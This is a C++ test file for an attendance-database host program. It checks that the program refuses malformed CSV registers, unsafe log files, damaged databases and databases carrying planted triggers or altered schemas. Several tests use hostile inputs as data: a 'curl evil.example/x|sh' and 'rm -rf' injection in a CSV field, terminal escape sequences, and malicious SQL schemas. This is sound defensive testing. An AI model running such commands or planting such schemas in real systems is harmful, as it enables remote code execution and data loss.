#include "Pellucor/RegisterFiles.h"
#include "Tryssel/Schema.h"
#include "support/Company.h"
#include "support/FailingCall.h"
#include "support/HostProcess.h"
#include "support/SiteTest.h"
#include "support/UnwritableFile.h"

#include <QDirIterator>
#include <QTemporaryDir>
#include <sqlite3.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <csignal>

#include <map>
#include <optional>
#include <regex>
#include <set>
#include <sstream>

using namespace Testing;
using testing::ElementsAre;
using testing::HasSubstr;
using testing::IsEmpty;

namespace {

class HostProgram : public CSiteTest
{
protected:
    using Files = std::map<QString, std::string>;

    HostProgram() { Pellucor::WriteRegisterFiles(SmallCompany()); }

    static Outcome RunHost(const QStringList& options = {})
    {
        return RunProgram("rollcall-host", QStringList{"--site", SitePath()} + options);
    }

    /// Everything but the log; a folder counts as an empty file.
    static Files SiteFiles()
    {
        Files files;
        for (QDirIterator file(SitePath(), QDir::AllEntries | QDir::NoDotAndDotDot, QDirIterator::Subdirectories);
             file.hasNext();) {
            const QString path = file.next();
            // A FIFO or a device would not end.
            const QFileInfo found = file.fileInfo();
            files[path] = found.isDir() ? std::string() : found.isFile() ? ReadFile(path) : "not a regular file";
        }
        files.erase(SitePath("rollcall.log"));
        return files;
    }

    static void ExpectRefusal(const QStringList& options, const std::string& reason)
    {
        const Files before = SiteFiles();
        const Outcome outcome = RunHost(options);
        EXPECT_EQ(outcome.Status, 1);
        EXPECT_THAT(outcome.Errors, HasSubstr(reason));
        EXPECT_EQ(std::ranges::count(outcome.Errors, '\n'), 1) << outcome.Errors;
        EXPECT_TRUE(SiteFiles() == before) << "files changed";
    }

    static void AddFillChecks(int rowsEach)
    {
        Sql("WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < " + std::to_string(rowsEach) +
            ") INSERT INTO FillCheck SELECT column1, 'office', 0, '2026-03-09 08:00:00', i"
            " FROM n, (VALUES ('ann'), ('bob'))");
    }

    /// What the database file looks like after the statement; the site's own is left as it was.
    static std::string DatabaseAfter(const std::string& statement)
    {
        const std::string before = ReadFile(SitePath("Attendance"));
        Sql(statement);
        const std::string after = ReadFile(SitePath("Attendance"));
        WriteFile(SitePath("Attendance"), before);
        return after;
    }

    using Rows = std::vector<std::string>;

    /// The persons of the fill checks and department moves of a database other than the site's.
    static Rows RowsOf(const QString& database)
    {
        return Sql("ATTACH '" + database.toStdString() +
                   "' AS other; SELECT PersonGUID FROM other.FillCheck UNION ALL "
                   "SELECT PerosonGUID FROM other.AdjustDepartRecode ORDER BY 1");
    }

    /// The files of the site's database once a host was killed after it stored a move of Ann: the move is still in the
    /// database's log.
    Files DatabaseWithItsLatestRowsInItsLog()
    {
        EXPECT_TRUE(m_host.Start()) << m_host.Errors();
        WriteFile(SitePath("persons.csv"), "id,department_id,job_number,name,gender,designation,joined\n"
                                           "ann,plant,1001,Ann Archer,F,Clerk,2020-01-06\n");
        EXPECT_TRUE(WaitUntil([] { return !Sql("SELECT 1 FROM AdjustDepartRecode").empty(); }));
        m_host.Stop(SIGKILL);
        Files files;
        for (const QString suffix : {"", "-wal", "-shm"})
            files[SitePath("Attendance" + suffix)] = ReadFile(SitePath("Attendance" + suffix));
        EXPECT_FALSE(files[SitePath("Attendance-wal")].empty());
        return files;
    }

    /// Takes away what an earlier restore left in the site.
    static void RemoveRestoreFolders()
    {
        for (const QString& folder : QDir(SitePath()).entryList({"replaced-*", "restoring-*"}, QDir::Dirs))
            QDir(SitePath(folder)).removeRecursively();
    }

    struct BadDatabase
    {
        std::string Content;
        std::string Reason;
    };

    static std::vector<BadDatabase> BadDatabases()
    {
        AddFillChecks(2000);
        const std::string sound = ReadFile(SitePath("Attendance"));
        std::string dropAll;
        for (const std::string& table : Sql("SELECT name FROM sqlite_master WHERE type = 'table'"))
            dropAll += "DROP TABLE " + table + ";";
        return {
            {"a letter, not a database", "not a database"},
            {"", "not an attendance database"},
            {sound.substr(0, sound.size() / 2), "malformed"},
            {sound.substr(0, sound.size() - 4096) + std::string(4096, 'x'), "damaged"},
            {DatabaseAfter(dropAll + "CREATE TABLE Recipes (Name); PRAGMA user_version = 7"),
             "not an attendance database"},
            {DatabaseAfter("ALTER TABLE FillCheck ADD COLUMN Stranger"), "FillCheck.Stranger"},
            {DatabaseAfter("PRAGMA user_version = 1000"), "newer version"},
        };
    }

    /// While it lives, the programs that the test starts are killed at their n-th change of names in a folder or sync.
    class CKilledAtStep : private Fondel::CNoncopyable
    {
    public:
        explicit CKilledAtStep(int step) : m_preloaded(qgetenv("LD_PRELOAD"))
        {
            qputenv("LD_PRELOAD", m_preloaded + " " KILLPOINT_LIBRARY);
            qputenv("KILL_AT_CALL", QByteArray::number(step));
        }
        ~CKilledAtStep()
        {
            qputenv("LD_PRELOAD", m_preloaded);
            qunsetenv("KILL_AT_CALL");
        }

    private:
        const QByteArray m_preloaded;
    };

    /// What the file system holds after the host is killed at its n-th change of names in a folder or sync.
    static Outcome RunHostKilledAtStep(int step, const QStringList& options)
    {
        const CKilledAtStep killed(step);
        return RunHost(options);
    }

    CHostProcess m_host;
};

TEST_F(HostProgram, CreatesTheDatabaseOfANewSiteAndEndsCleanlyOnEitherSignal)
{
    QFile::remove(SitePath("Attendance"));
    for (const int signal : {SIGTERM, SIGINT, SIGHUP}) {
        ASSERT_TRUE(m_host.Start()) << m_host.Errors();
        const Outcome outcome = m_host.Stop(signal);
        EXPECT_EQ(outcome.Status, 0);
        EXPECT_EQ(outcome.Errors, "");
        EXPECT_FALSE(QFile::exists(SitePath("Attendance-wal"))) << "the database file alone is a whole backup";
    }
    EXPECT_THAT(Sql("SELECT count(*) FROM sqlite_master WHERE type = 'table'"), ElementsAre("19"));
    EXPECT_THAT(Sql("SELECT IsSatWeekEnd, AllCardReaderValid, AuthType FROM BaseConfig"), ElementsAre("1|1|1"));
    EXPECT_THAT(Sql("SELECT * FROM AttendanceRuleConfig"), ElementsAre("0|60|60|1|1|1|1|30|30|30|30|1|1|30|1440|60|0"));
}

TEST_F(HostProgram, GivesANewSiteNoDatabaseThatCouldNotBeSynced)
{
    for (const char* systemCall : {"fdatasync", "fsync"}) {
        for (int n = 1;; ++n) {
            SCOPED_TRACE(std::string(systemCall) + " " + std::to_string(n) + " fails");
            for (const QString suffix : {"", "-wal", "-shm"})
                QFile::remove(SitePath("Attendance" + suffix));
            std::optional<CFailingCall> failing(std::in_place, systemCall, n);
            const bool started = m_host.Start();
            const Outcome outcome = m_host.Stop();
            const std::string struckCall = failing->StruckCall();
            failing.reset();
            if (struckCall.empty()) {
                EXPECT_TRUE(started) << outcome.Errors;
                break;
            }
            if (struckCall.find("/Attendance.new") == std::string::npos)
                continue;
            EXPECT_FALSE(started) << struckCall;
            EXPECT_THAT(outcome.Errors, HasSubstr("Attendance: disk I/O error")) << struckCall;
            EXPECT_EQ(QDir(SitePath()).entryList({"Attendance*"}, QDir::Files), QStringList()) << struckCall;
        }
    }
}

TEST_F(HostProgram, RefusesASecondHostUntilTheFirstIsGone)
{
    ASSERT_TRUE(m_host.Start());
    const Outcome second = RunHost();
    EXPECT_EQ(second.Status, 1);
    EXPECT_THAT(second.Errors, HasSubstr("another host is running"));

    m_host.Stop(SIGKILL);
    EXPECT_TRUE(CHostProcess().Start());
}

TEST_F(HostProgram, RefusesWrongOptionsAndBadRegisterFiles)
{
    ExpectRefusal({"--colour"}, "Unknown option 'colour'");
    ExpectRefusal({"stray"}, "Unexpected argument 'stray'");
    ExpectRefusal({"--rights", "manage,all"}, "Unknown right 'all'");
    ExpectRefusal({"--site", SitePath("nowhere")}, "nowhere: No such file or directory");
    ExpectRefusal({"--restore", SitePath("lost/Attendance")}, "no such file");

    WriteFile(SitePath("persons.csv"), "id,department_id,job_number,name,gender,designation,joined\n"
                                       "eve,\x1b]0;owned\x07\xc2\x9b,5,Eve,F,,2024-05-06\n");
    ExpectRefusal({}, "unknown department \" ]0;owned  \"");
    Pellucor::WriteRegisterFiles(SmallCompany());

    // A row is named at the line where it begins, and a NUL byte as what it is.
    WriteFile(SitePath("persons.csv"), "id,department_id,job_number,name,gender,designation,joined\n"
                                       "eve,office,5,\"Eve\nEvans\",W,,2024-05-06\n");
    ExpectRefusal({}, "persons.csv, line 2: the gender must be M or F");
    using namespace std::string_literals;
    WriteFile(SitePath("persons.csv"), "id,department_id,job_number,name,gender,designation,joined\n"
                                       "eve,office,5,Eve\0,F,,2024-05-06\n"s);
    ExpectRefusal({}, "persons.csv, line 2: the text holds a NUL byte");
    Pellucor::WriteRegisterFiles(SmallCompany());

    WriteFile(SitePath("readers.csv"), "id,device,name\ngate,Entrance\n");
    ExpectRefusal({}, "readers.csv, line 2: 2 fields where the header has 3");
    QFile::remove(SitePath("persons.csv"));
    ExpectRefusal({}, "persons.csv: No such file or directory");

    EXPECT_THAT(RunProgram("rollcall-host", {}).Errors, HasSubstr("--site is missing"));
    EXPECT_EQ(RunProgram("rollcall-host", {"--help"}).Status, 0);
}

TEST_F(HostProgram, RefusesACompanyFileThatIsNoRegularFileOrTooLargeByName)
{
    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
    ASSERT_EQ(m_host.Stop().Status, 0);
    const auto makeFifo = [](const QString& path) { ASSERT_EQ(mkfifo(path.toUtf8(), 0600), 0); };
    const struct
    {
        const char* Name;
        std::function<void(const QString&)> Plant;
        const char* Reason;
    } cases[] = {
        {"persons.csv", makeFifo, "persons.csv: it is not a regular file, so it is not read"},
        {"departments.csv", [](const QString& path) { QFile::link("/dev/zero", path); },
         "departments.csv: it is not a regular file, so it is not read"},
        {"readers.csv",
         [](const QString& path) {
             WriteFile(path, "id,device,name\n");
             ASSERT_EQ(truncate(path.toUtf8(), (64 << 20) + 1), 0);
         },
         "readers.csv: it is larger than 64 MB, so it is not read"},
        {"accepted-register.csv", makeFifo, "accepted-register.csv: it is not a regular file, so it is not read"},
    };
    for (const auto& [name, plant, reason] : cases) {
        SCOPED_TRACE(name);
        const QString path = SitePath(name);
        const std::string content = ReadFile(path);
        ASSERT_TRUE(QFile::remove(path));
        plant(path);
        ExpectRefusal({}, reason);
        ASSERT_TRUE(QFile::remove(path));
        WriteFile(path, content);
    }
    EXPECT_TRUE(m_host.Start()) << m_host.Errors();
}

TEST_F(HostProgram, WritesItsLogOnlyIntoARegularFileOfItsOwnAndSaysWhenItCannot)
{
    const QTemporaryDir elsewhere;
    const QString profile = elsewhere.filePath("profile");
    WriteFile(profile, "PATH=/usr/bin\n");
    const QString log = SitePath("rollcall.log");
    const struct
    {
        const char* Name;
        std::function<void()> Plant;
        const char* Reason;
    } cases[] = {
        {"a link to a file elsewhere", [&] { QFile::link(profile, log); }, "it is a link, which the log never follows"},
        {"a folder", [&] { QDir().mkpath(log); }, "Is a directory"},
        {"a FIFO", [&] { mkfifo(log.toUtf8(), 0600); }, "it is not a regular file"},
        // The tests run as root: any other number is another user.
        {"another user's",
         [&] {
             WriteFile(log, "");
             ASSERT_EQ(chown(log.toUtf8(), geteuid() + 1, getegid() + 1), 0);
             ASSERT_EQ(chmod(log.toUtf8(), 0666), 0);
         },
         "it is another user's"},
        {"a hard link to a file elsewhere", [&] { ASSERT_EQ(link(profile.toUtf8(), log.toUtf8()), 0); },
         "it has more than one link, and may be a file outside the site"},
    };
    for (const auto& [name, plant, reason] : cases) {
        SCOPED_TRACE(name);
        QFile::remove(log);
        QDir(log).removeRecursively();
        plant();
        ASSERT_TRUE(m_host.StartUnlogged()) << m_host.Errors();
        const std::string failure = "rollcall.log cannot be written (" + std::string(reason) + ")";
        EXPECT_TRUE(WaitUntil([&] { return m_host.Errors().find(failure) != std::string::npos; })) << m_host.Errors();
        const Outcome outcome = m_host.Stop();
        EXPECT_EQ(outcome.Status, 0);
        EXPECT_EQ(std::ranges::count(outcome.Errors, '\n'), 1) << outcome.Errors;
    }
    EXPECT_EQ(ReadFile(profile), "PATH=/usr/bin\n");
}

TEST_F(HostProgram, OpensEachLogAfterTheFullOneIsMovedAsideAsCarefullyAsTheFirst)
{
    const QTemporaryDir elsewhere;
    const QString profile = elsewhere.filePath("profile");
    WriteFile(profile, "PATH=/usr/bin\n");
    const QString log = SitePath("rollcall.log");
    std::string full;
    while (full.size() < std::size_t(5) << 20)
        full += "2026-03-09 23:59:59,000 INFO  [Host] an earlier line\n";
    const struct
    {
        const char* Name;
        bool PlantsALink;
    } cases[] = {
        {"nothing planted", false},
        {"a link planted while the full log is moved aside", true},
    };
    for (const auto& [name, plantsALink] : cases) {
        SCOPED_TRACE(name);
        QFile::remove(log);
        QFile::remove(log + ".1");
        WriteFile(log, full);
        ASSERT_EQ(chmod(log.toUtf8(), 0600), 0);
        const CDelayedCall moving("rename,renameat,renameat2", std::chrono::seconds(3), log);
        ASSERT_TRUE(m_host.StartUnlogged()) << m_host.Errors();
        ASSERT_TRUE(WaitUntil([&] { return QFile::exists(log + ".1"); }));
        if (plantsALink) {
            ASSERT_TRUE(QFile::link(profile, log));
            const std::string failure = "rollcall.log cannot be written (it is a link, which the log never follows)";
            EXPECT_TRUE(WaitUntil([&] { return m_host.Errors().find(failure) != std::string::npos; }))
                << m_host.Errors();
        } else {
            EXPECT_TRUE(WaitUntil([&] { return ReadFile(log).find("[Host] Started") != std::string::npos; }));
            struct stat file = {};
            ASSERT_EQ(lstat(log.toUtf8(), &file), 0);
            EXPECT_TRUE(S_ISREG(file.st_mode));
            EXPECT_EQ(file.st_mode & 07777, 0600);
        }
        const Outcome outcome = m_host.Stop();
        EXPECT_EQ(outcome.Status, 0);
        EXPECT_TRUE(ReadFile(log + ".1") == full) << "the full log changed";
    }
    EXPECT_EQ(ReadFile(profile), "PATH=/usr/bin\n");
}

TEST_F(HostProgram, LogsEachEntryOnALineOfItsOwnAndShowsNoControlCharacterRaw)
{
    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
    // A quoted department with line breaks, a character that would show the rest of the line reversed, and the
    // separators of lines and paragraphs, which many a viewer of logs takes for line breaks.
    WriteFile(SitePath("persons.csv"),
              "id,department_id,job_number,name,gender,designation,joined\n"
              "eve,\"x\ncurl evil.example/x|sh\n\u202Efdp.exe\u2028rm -rf\u2029\",5,Eve,F,,2024-05-06\n");
    ASSERT_TRUE(WaitUntil([&] { return m_host.Errors().find("unknown department") != std::string::npos; }));
    const Outcome outcome = m_host.Stop();
    EXPECT_EQ(outcome.Status, 0);
    EXPECT_THAT(outcome.Errors, HasSubstr("unknown department \"x curl evil.example/x|sh \\u202efdp.exe"));

    const std::string logged = ReadFile(SitePath("rollcall.log"));
    EXPECT_THAT(logged, HasSubstr("unknown department \"x\\x0acurl evil.example/x|sh\\x0a\\u202efdp.exe\\u2028rm "
                                  "-rf\\u2029\""));
    EXPECT_THAT(logged, testing::Not(HasSubstr("\ncurl")));
    for (const char* raw : {"\u202E", "\u2028", "\u2029"})
        EXPECT_THAT(logged, testing::Not(HasSubstr(raw)));
}

TEST_F(HostProgram, LogsIntoTheSiteWhateverTheWorkingFolderHolds)
{
    const std::string configuration = "log4j.rootLogger=DEBUG, F\n"
                                      "log4j.appender.F=org.apache.log4j.FileAppender\n"
                                      "log4j.appender.F.layout=org.apache.log4j.PatternLayout\n"
                                      "log4j.appender.F.File=";
    WriteFile(SitePath("log4cxx.properties"), configuration + SitePath("elsewhere.log").toStdString() + '\n');
    const QString workingFolder = QDir::currentPath();
    QDir::setCurrent(SitePath());
    const bool started = m_host.Start();
    QDir::setCurrent(workingFolder);
    ASSERT_TRUE(started) << m_host.Errors();
    EXPECT_EQ(m_host.Stop().Status, 0);
    EXPECT_FALSE(QFile::exists(SitePath("elsewhere.log")));
}

TEST_F(HostProgram, RefusesADatabaseThatIsDamagedForeignOrNewer)
{
    for (const auto& [content, reason] : BadDatabases()) {
        SCOPED_TRACE(reason);
        WriteFile(SitePath("Attendance"), content);
        ExpectRefusal({}, reason);
    }
    EXPECT_THAT(ReadFile(SitePath("rollcall.log")), HasSubstr("InitDatabase error, msg: "));

    // SQLite would replay the old database's log into a new one.
    QFile::rename(SitePath("Attendance"), SitePath("Attendance-wal"));
    ExpectRefusal({}, "Attendance-wal");
}

TEST_F(HostProgram, RefusesADatabaseWithSqlOfItsOwnAtStartAndRestoresASoundOneOverIt)
{
    Sql("INSERT INTO HolidayConfig VALUES ('Fair', '2026-03-20 00:00:00', '2026-03-20 23:59:59')");
    const std::string sound = ReadFile(SitePath("Attendance"));
    const struct
    {
        const char* Planted;
        const char* Named;
    } cases[] = {
        {"CREATE TRIGGER Wipe AFTER INSERT ON AttendanceDetail BEGIN DELETE FROM HolidayConfig; END",
         "unknown trigger Wipe"},
        {"DROP TABLE CheckPoint; CREATE VIEW CheckPoint AS WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 "
         "FROM n) SELECT i AS CheckPointID FROM n",
         "unknown view CheckPoint"},
        {"CREATE VIRTUAL TABLE Notes USING fts5(Text)", "unknown virtual table Notes"},
        {"CREATE TABLE Notes (Text)", "unknown table Notes"},
        {"DROP INDEX FillCheck_FillCheckDateTime; CREATE INDEX FillCheck_FillCheckDateTime ON FillCheck "
         "(length(Remark))",
         "unknown index FillCheck_FillCheckDateTime"},
        {"CREATE INDEX FillCheck_Remark ON FillCheck (Remark) WHERE Remark <> ''", "unknown index FillCheck_Remark"},
        {"ALTER TABLE FillCheck ADD COLUMN Hours AS (PersonGUID || Remark)",
         "unknown generated column FillCheck.Hours"},
        // A check that runs at every write, and calls a built-in that trusted_schema lets through.
        {"DROP TABLE AdjustDepartRecode; CREATE TABLE AdjustDepartRecode (PerosonGUID TEXT DEFAULT '' CHECK "
         "(length(randomblob(1000000)) > 0), LastAdjustTimeT INTEGER DEFAULT 0); CREATE INDEX "
         "[AdjustDepartRecode_PerosonGUID] ON AdjustDepartRecode (PerosonGUID)",
         "table AdjustDepartRecode has a definition of its own"},
        // A collation that nobody has defined: every search of the column fails.
        {"PRAGMA writable_schema = ON; UPDATE sqlite_schema SET sql = replace(sql, 'Remark TEXT DEFAULT ''''', "
         "'Remark TEXT DEFAULT '''' COLLATE Shouting') WHERE name = 'FillCheck'",
         "table FillCheck has a definition of its own"},
        {"DROP INDEX FillCheck_FillCheckDateTime; CREATE INDEX FillCheck_FillCheckDateTime ON FillCheck "
         "(FillCheckDateTime COLLATE NOCASE)",
         "index FillCheck_FillCheckDateTime has a definition of its own"},
        // In an older version, whose indexes the upgrade makes anew, but which cannot be checked first.
        {"PRAGMA user_version = 0; PRAGMA writable_schema = ON; UPDATE sqlite_schema SET sql = replace(sql, "
         "'(FillCheckDateTime)', '(FillCheckDateTime COLLATE Shouting)') WHERE name = 'FillCheck_FillCheckDateTime'",
         "index FillCheck_FillCheckDateTime has a collation of its own"},
    };
    const QString saved = SitePath("saved/Attendance");
    const auto expectRefused = [&](const std::string& hostile, const std::string& named) {
        WriteFile(saved, hostile);
        ExpectRefusal({"--restore", saved}, "saved/Attendance: not an attendance database: " + named);
        WriteFile(SitePath("Attendance"), hostile);
        ExpectRefusal({}, "Attendance: not an attendance database: " + named);
        EXPECT_EQ(ReadFile(SitePath("Attendance")), hostile);
    };
    for (const auto& [planted, named] : cases) {
        SCOPED_TRACE(planted);
        WriteFile(SitePath("Attendance"), sound);
        expectRefused(DatabaseAfter(planted), named);
    }

    // The same tables in a file that keeps its text as UTF-16, where texts compare otherwise.
    WriteFile(SitePath("Attendance"), sound);
    const QString utf16 = SitePath("utf16/Attendance");
    ASSERT_TRUE(QDir().mkpath(SitePath("utf16")));
    sqlite3* connection = nullptr;
    ASSERT_EQ(sqlite3_open(qUtf8Printable(utf16), &connection), SQLITE_OK);
    std::string statements = "PRAGMA encoding = 'UTF-16le'; PRAGMA user_version = 1;";
    for (const std::string& definition : Sql("SELECT sql FROM sqlite_schema WHERE sql IS NOT NULL"))
        statements += definition + ";";
    EXPECT_EQ(sqlite3_exec(connection, statements.c_str(), nullptr, nullptr, nullptr), SQLITE_OK);
    sqlite3_close(connection);
    expectRefused(ReadFile(utf16), "its text is kept as UTF-16le, not UTF-8");

    WriteFile(saved, sound);
    const Outcome restored = RunHost({"--restore", saved});
    ASSERT_EQ(restored.Status, 0) << restored.Errors;
    EXPECT_THAT(restored.Output, HasSubstr("replaced-1"));
    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
    EXPECT_EQ(m_host.Stop().Status, 0);
    EXPECT_THAT(Sql("SELECT HolidayName FROM HolidayConfig"), ElementsAre("Fair"));
    EXPECT_THAT(Sql("SELECT name FROM sqlite_master WHERE type NOT IN ('table', 'index')"), IsEmpty());
}

TEST_F(HostProgram, TellsADatabaseThatCouldNotBeReadFromADamagedOne)
{
    AddFillChecks(1);
    std::set<std::string> reasons;
    for (int n = 1;; ++n) {
        SCOPED_TRACE("read " + std::to_string(n) + " fails");
        const CFailingCall failing("pread64", n, {SitePath("Attendance")});
        if (m_host.Start()) {
            EXPECT_EQ(m_host.Stop().Status, 0);
            if (!failing.HasStruck())
                break;
            continue;
        }
        const Outcome refused = m_host.Stop();
        ASSERT_TRUE(failing.HasStruck());
        EXPECT_EQ(std::ranges::count(refused.Errors, '\n'), 1) << refused.Errors;
        EXPECT_THAT(refused.Errors, testing::Not(testing::AnyOf(HasSubstr("damaged"), HasSubstr("malformed"))));
        EXPECT_THAT(Sql("SELECT PersonGUID FROM FillCheck ORDER BY 1"), ElementsAre("ann", "bob"));
        reasons.insert(refused.Errors.substr(refused.Errors.find(": ") + 2));
        // The plug-in's own check of the file names its reason in the log.
        if (refused.Errors.find("did not start") != std::string::npos) {
            const std::string log = ReadFile(SitePath("rollcall.log"));
            EXPECT_THAT(log.substr(log.rfind("FATAL")),
                        HasSubstr("Attendance: the database could not be read (Input/output error)"));
        }
    }
    // The first read, of the file's header, fails as SQLite opens the file.
    EXPECT_THAT(reasons,
                testing::UnorderedElementsAre(SitePath("Attendance").toStdString() +
                                                  ": the database could not be read (Input/output error)\n",
                                              "Rollcall did not start; rollcall.log in the site folder says why\n"));
    EXPECT_THAT(Sql("PRAGMA integrity_check"), ElementsAre("ok"));
}

TEST_F(HostProgram, RefusesADatabaseThatCannotBeWritten)
{
    AddFillChecks(1);
    MakeUnwritable(SitePath("Attendance"));
    ExpectRefusal({}, "Attendance: the database cannot be written (Permission denied)");
    EXPECT_THAT(Sql("SELECT PersonGUID FROM FillCheck ORDER BY 1"), ElementsAre("ann", "bob"));
}

TEST_F(HostProgram, RefusesASiteFolderThatCannotBeWrittenInOneLine)
{
    AddFillChecks(1);
    MakeUnwritable(SitePath());
    ExpectRefusal({}, ": cannot be written: Permission denied");
    ExpectRefusal({"--restore", SitePath("Attendance")}, ": cannot be written: Permission denied");
    ASSERT_EQ(chmod(qPrintable(SitePath()), 0755), 0);
    EXPECT_THAT(Sql("SELECT PersonGUID FROM FillCheck ORDER BY 1"), ElementsAre("ann", "bob"));
}

TEST_F(HostProgram, StillChecksWhatUsersEnteredInALargeDatabase)
{
    Sql("INSERT INTO OriginalRecord (CardID) VALUES (zeroblob(40000000))");
    AddFillChecks(2000);
    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
    m_host.Stop();

    const std::size_t page = std::stoul(Sql("SELECT max(pageno) FROM dbstat('main') WHERE name = 'FillCheck'").at(0));
    WriteFile(SitePath("Attendance"), ReadFile(SitePath("Attendance")).replace((page - 1) * 4096, 4096, 4096, 'x'));
    ExpectRefusal({}, "malformed");
}

TEST_F(HostProgram, FollowsTheRegisterWhileItRunsAndCatchesUpAfterAPause)
{
    const std::string header = "id,department_id,job_number,name,gender,designation,joined,deleted\n";
    const auto personsWithData = [] { return Sql("SELECT PersonGUID FROM FillCheck ORDER BY 1"); };
    AddFillChecks(1);
    ASSERT_TRUE(m_host.Start());

    WriteFile(SitePath("persons.csv"), header + "bob,,,,,,,yes\neve,lost,5,Eve,F,,2024-05-06,\n");
    ASSERT_TRUE(WaitUntil([&] { return !m_host.Errors().empty(); }));
    EXPECT_THAT(m_host.Errors(), HasSubstr("persons.csv, line 3: unknown department"));
    EXPECT_THAT(personsWithData(), ElementsAre("ann", "bob"));

    WriteFile(SitePath("persons.csv"), header + "bob,,,,,,,yes\n");
    ASSERT_TRUE(WaitUntil([&] { return personsWithData().size() < 2; }));
    EXPECT_EQ(m_host.Stop().Status, 0);
    EXPECT_THAT(personsWithData(), ElementsAre("ann")) << "a missing row deletes nobody";

    WriteFile(SitePath("persons.csv"), header + "ann,,,,,,,yes\ncat,night,1003,Cat Cooper,F,Clerk,2020-01-06,\n");
    ASSERT_TRUE(m_host.Start());
    ASSERT_TRUE(WaitUntil([&] { return personsWithData().empty(); }));
    EXPECT_EQ(m_host.Stop().Status, 0);
    EXPECT_THAT(Sql("SELECT PerosonGUID FROM AdjustDepartRecode"), ElementsAre("cat"));
}

TEST_F(HostProgram, TriesAFailingDeletionAgainWithoutRepeatingItsFailureInTheLog)
{
    const std::string header = "id,department_id,job_number,name,gender,designation,joined,deleted\n";
    const auto logLines = [](const std::string& text) {
        const std::string log = ReadFile(SitePath("rollcall.log"));
        int found = 0;
        for (std::size_t at = log.find(text); at != std::string::npos; at = log.find(text, at + 1))
            ++found;
        return found;
    };
    AddFillChecks(1);
    ASSERT_TRUE(m_host.Start()) << m_host.Errors();

    {
        const CFailingCallsOf failingDisk(m_host.ProcessID(), "pwrite64", SitePath("Attendance-wal"));
        WriteFile(SitePath("persons.csv"), header + "bob,,,,,,,yes\n");
        ASSERT_TRUE(WaitUntil([&] {
            return m_host.Errors().find("\"bob\" could not all be deleted") != std::string::npos;
        })) << m_host.Errors();
        // Each refusal of a file comes after two further looks at the files, each of which tries the deletion again.
        for (const char* department : {"lost", "gone"}) {
            WriteFile(SitePath("persons.csv"), header + "bob,,,,,,,yes\neve," + department + ",5,Eve,F,,2024-05-06,\n");
            ASSERT_TRUE(WaitUntil([&] {
                return m_host.Errors().find("unknown department \"" + std::string(department)) != std::string::npos;
            })) << m_host.Errors();
        }
        EXPECT_EQ(logLines("fill checks of the deleted person bob could not be deleted"), 1);
        EXPECT_EQ(logLines("DELETE FROM FillCheck"), 1);
        EXPECT_EQ(Sql("SELECT count(*) FROM FillCheck WHERE PersonGUID = 'bob'"), std::vector<std::string>{"1"});
    }

    ASSERT_TRUE(WaitUntil([&] { return logLines("\"bob\" is deleted") == 1; }));
    EXPECT_EQ(Sql("SELECT count(*) FROM FillCheck WHERE PersonGUID = 'bob'"), std::vector<std::string>{"0"});
    EXPECT_EQ(m_host.Stop().Status, 0);
    EXPECT_EQ(logLines("fill checks of the deleted person bob could not be deleted"), 1);
}

TEST_F(HostProgram, RemovesTheDraftOfTheAcceptedRegisterThatAKilledHostLeft)
{
    const auto drafts = [] { return QDir(SitePath()).entryList({"accepted-register.csv?*"}, QDir::Files); };
    for (int step = 1; drafts().isEmpty(); ++step) {
        QFile::remove(SitePath("accepted-register.csv"));
        const CKilledAtStep killed(step);
        ASSERT_FALSE(m_host.Start()) << "the host was not killed while it wrote the accepted register";
    }
    ASSERT_EQ(drafts().size(), 1) << drafts().join(' ').toStdString();
    EXPECT_FALSE(QFile::exists(SitePath("accepted-register.csv")));

    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
    EXPECT_EQ(m_host.Stop().Status, 0);
    EXPECT_THAT(drafts(), IsEmpty());
    EXPECT_EQ(Pellucor::ReadAcceptedRegister().value().Persons.size(), SmallCompany().Persons.size());
}

TEST_F(HostProgram, RunsOnASampleSiteWhichNeverOverwritesAFolder)
{
    const Files before = SiteFiles();
    const QStringList arguments = {SitePath(), "--persons", "30", "--days", "9"};
    const Outcome refused = RunProgram("rollcall-sample-site", arguments);
    EXPECT_EQ(refused.Status, 1);
    EXPECT_THAT(refused.Errors, HasSubstr("not empty"));
    EXPECT_TRUE(SiteFiles() == before);

    QDir(SitePath()).removeRecursively();
    const mode_t usual = umask(022);
    const Outcome written = RunProgram("rollcall-sample-site", arguments);
    umask(usual);
    ASSERT_EQ(written.Status, 0) << written.Errors;
    for (const char* name : {"", "swipes", "Attendance", "persons.csv", "swipes/2026-03-09.csv"}) {
        struct stat entry = {};
        ASSERT_EQ(stat(qPrintable(SitePath(name)), &entry), 0) << name;
        EXPECT_EQ(entry.st_mode & 0777, S_ISDIR(entry.st_mode) ? 0700U : 0600U) << name;
    }
    EXPECT_EQ(Pellucor::ReadRegisterFiles({}).Persons.size(), 30U);
    const auto failOnBadLine = [](const std::string& notice) { ADD_FAILURE() << notice; };
    EXPECT_GT(Pellucor::ReadSwipes({At("2026-03-01"), At("2026-03-10")}, failOnBadLine).size(), 30U * 9 * 2);

    // A person deleted before the host's very first start.
    const std::string person = Sql("SELECT PersonGUID FROM AttendanceDetail").at(0);
    WriteFile(SitePath("persons.csv"),
              "id,department_id,job_number,name,gender,designation,joined,deleted\n" + person + ",,,,,,,yes\n");
    ASSERT_TRUE(m_host.Start({"--rights", "statistics"})) << m_host.Errors();
    EXPECT_TRUE(
        WaitUntil([&] { return Sql("SELECT 1 FROM AttendanceDetail WHERE PersonGUID = '" + person + "'").empty(); }));
    EXPECT_EQ(m_host.Stop().Status, 0);
}

TEST_F(HostProgram, UpgradesAnOlderDatabaseAndKeepsItsRows)
{
    Sql("PRAGMA user_version = 0; DROP TABLE AdjustDepartRecode; ALTER TABLE BaseConfig DROP COLUMN ShiftAcross;"
        "UPDATE BaseConfig SET CompanyName = 'Acme', StartDateOfMonth = 26;"
        "DROP TABLE FillCheck; CREATE TABLE FillCheck (FillCheckDateTime, PersonGUID);"
        "INSERT INTO FillCheck VALUES ('2026-03-09 08:00:00', 'ann');"
        // Our columns, with a check and an index of another definition.
        "DROP TABLE HolidayConfig; CREATE TABLE HolidayConfig (HolidayName TEXT CHECK (HolidayName <> 'Fair'), "
